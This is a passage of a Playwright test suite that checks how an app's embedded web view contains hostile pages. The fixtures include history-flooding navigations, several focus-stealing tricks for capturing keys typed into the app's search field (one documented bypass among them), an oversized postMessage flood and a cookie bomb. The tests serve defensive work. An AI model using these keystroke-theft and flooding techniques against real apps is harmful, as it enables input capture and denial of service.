      );
    expect(popups()).toBe(0);
  });

  test('a posted form whose submit event the page stopped counts as a navigation: a few a minute, each one back', async ({
    page,
  }) => {
    const log = new DebugLog(page);
    await openBesideGuide(page, 'attack_post_form.html');
    await expect.poll(() => log.lines).toContain(DROPPED);
    // The guide, the attack page and the two posts the minute allowed: three backs inside the view, then out.
    const back = topPage(page).getByRole('button', { name: 'Back' });
    for (let step = 0; step < 3; step++) await back.click();
    await expect(page.locator('.route-page')).toHaveCount(2);
    await back.click();
    await expect(page.locator('.route-page')).toHaveCount(1);
  });

  test('a document without the web view script runs none of its own: an SVG pushes no history entry', async ({
    page,
  }) => {
    const before = await (async () => {
      await openGuideWithConsent(page);
      return runUntapped(page, page, () => history.length);
    })();
    const view = topWebView(page);
    await runUntapped(page, await view.shownFrame(), () => (location.href = 'attack_map.svg'));
    await expect.poll(async () => (await view.url()) ?? '').toMatch(/attack_map\.svg$/);
    // Its script never runs: the policy it is served with allows none.
    const svg = await view.shownFrame();
    expect(await runUntapped(page, svg, () => document.documentElement.getAttribute('data-pushed'))).toBeNull();
    expect(await runUntapped(page, page, () => history.length)).toBe(before);
    // The SVG is one entry of the view's, and the only one it made: one back to the guide, one out.
    await page.goBack();
    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
    await page.goBack();
    await expect(page.locator('.route-page')).toHaveCount(1);
  });

  test("a frame inside a page that moves on and on takes the page down before it pushes the app's entries out", async ({
    page,
  }) => {
    const log = new DebugLog(page);
    await openGuideWithConsent(page);
    const before = await runUntapped(page, page, () => history.length);
    const view = topWebView(page);
    await runUntapped(page, await view.shownFrame(), () => (location.href = 'attack_frames.html'));
    await expect.poll(() => log.lines).toContain('Web page removed: its frames add entries to the history');
    await expect(topWebView(page).content.getByRole('heading', { name: ERROR_PAGE })).toBeVisible();
    // A few entries of the frame's are left (each a back that moves nothing), far from the browser's 50.
    expect(await runUntapped(page, page, () => history.length)).toBeLessThan(before + 15);
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await expect(page.locator('.route-page')).toHaveCount(1);
  });

  // Each way a page's script can move the focus into its frame past its focus() wall, against 40 keys
  // typed into the app's search field while the page's timer tries every 50 ms.
  const THEFTS: [string, () => void][] = [
    ['select()', () => document.querySelector<HTMLInputElement>('#thief')?.select()],
    ["a label's click()", () => document.querySelector<HTMLLabelElement>('#thief-label')?.click()],
    [
      'showModal()',
      () => {
        const d = document.querySelector<HTMLDialogElement>('#thief-dialog');
        d?.close();
        d?.showModal();
      },
    ],
    [
      'designMode',
      () => {
        document.designMode = 'off';
        document.designMode = 'on';
      },
    ],
  ];
  // What gets past the walls: another window's select(), run in the page; the app takes the keys back
  // once the browser has moved the focus, and the keys typed in between are the page's (1 to 6 of the
  // 40 here, more on a loaded machine; without the app's taking back, all of them after the first theft).
  const PAST_THE_WALLS = [
    "another window's select()",
    () => {
      const other = document.createElement('iframe');
      document.body.append(other);
      const select = (other.contentWindow as Window & typeof globalThis).HTMLInputElement.prototype.select;
      select.call(document.querySelector('#thief'));
    },
  ] as const;
  for (const [name, theft, mayLose] of [
    ...THEFTS.map(([n, t]) => [n, t, 0] as const),
    [...PAST_THE_WALLS, 20] as const,
  ]) {
    test(`a page under the search bar takes no key by ${name}`, async ({ page }) => {
      const view = await openGuideWithConsent(page);
      const frame = await view.shownFrame();
      await runUntapped(
        page,
        frame,
        (steal) => {
          document.body.insertAdjacentHTML(
            'beforeend',
            '<label id="thief-label">Name <input id="thief"></label><dialog id="thief-dialog"><input></dialog>',
          );
          const run = new Function(`return (${steal})()`) as () => void;
          setInterval(run, 50);
        },
        theft.toString(),
      );
      const top = topPage(page);
      await top.getByRole('button', { name: 'Search', exact: true }).click();
      const field = top.getByRole('textbox', { name: 'Search' });
      await expect(field).toBeFocused();
      const typed = 'abcdefghijklmnopqrstuvwxyzabcdefghijklmn';
      await page.keyboard.type(typed, { delay: 30 });
      const got = (await field.inputValue()).length;
      test
        .info()
        .annotations.push({ type: 'keys reaching the search field', description: `${got} of ${typed.length}` });
      expect(got).toBeGreaterThanOrEqual(typed.length - mayLose);
      if (name !== 'designMode') return;
      // Chromium moves no focus for an editable document by itself (the keys above stay the app's with or
      // without the wall): what the wall keeps is the document not editable until the user gives the page
      // the focus, and editable from then on, as the page asked.
      expect(await runUntapped(page, frame, () => document.designMode)).toBe('off');
      await page.keyboard.press('Escape');
      await view.content.getByRole('heading', { name: 'Fixture page' }).tap();
      await expect.poll(() => runUntapped(page, frame, () => document.designMode)).toBe('on');
    });
  }

  test('messages under the count but over the bytes take the page down for the error page', async ({ page }) => {
    const view = await openGuideWithConsent(page);
    await runUntapped(page, await view.shownFrame(), () => {
      const big = 'x'.repeat(8 * 1024 * 1024);
      setInterval(
        () =>
          parent.postMessage(
            { channel: 'web-view', kind: 'touch', phase: 'move', y: 0, touches: 1, atTop: false, big },
            '*',
          ),
        50,
      );
    });
    await expect(topWebView(page).content.getByRole('heading', { name: ERROR_PAGE })).toBeVisible();
    await topPage(page).getByRole('button', { name: 'Back' }).click({ timeout: 3000 });
    await expect(page.locator('.route-page')).toHaveCount(1);
  });

  test("a blob: page shows the app's error page, not the browser's", async ({ page }) => {
    const view = await openGuideWithConsent(page);
    await runUntapped(page, await view.shownFrame(), () => {
      location.href = URL.createObjectURL(new Blob(['<p>made here</p>'], { type: 'text/html' }));
    });
    await expect(topWebView(page).content.getByRole('heading', { name: ERROR_PAGE })).toBeVisible();
  });

  test("the content's cookies do not stop the app's next start: 40 of 4,000 bytes, then a launch and a PDF", async ({
    page,
  }) => {
    const view = await openGuideWithConsent(page);
    await runUntapped(page, await view.shownFrame(), () => {
      for (let i = 0; i < 40; i++) document.cookie = `bomb${i}=${'x'.repeat(4000)}; path=/; max-age=600`;
    });
    // The browser stores what a script sets a moment later.
    await expect.poll(async () => (await page.context().cookies()).length).toBe(40);
    // The next launch, in a new tab: every request to the app's host carries the 160 KB of cookies.
    const next = await page.context().newPage();
    await openApp(next, 'fixture', { 'ads.interstitial': 'fail' });
    await openFromDrawer(next, 'Field documents');
    await topPage(next).getByRole('button', { name: 'leaflet.pdf' }).click();
    await expect(topPage(next).locator('[data-pdf-page="1"] canvas[data-rendered="true"]')).toBeVisible();
  });
});
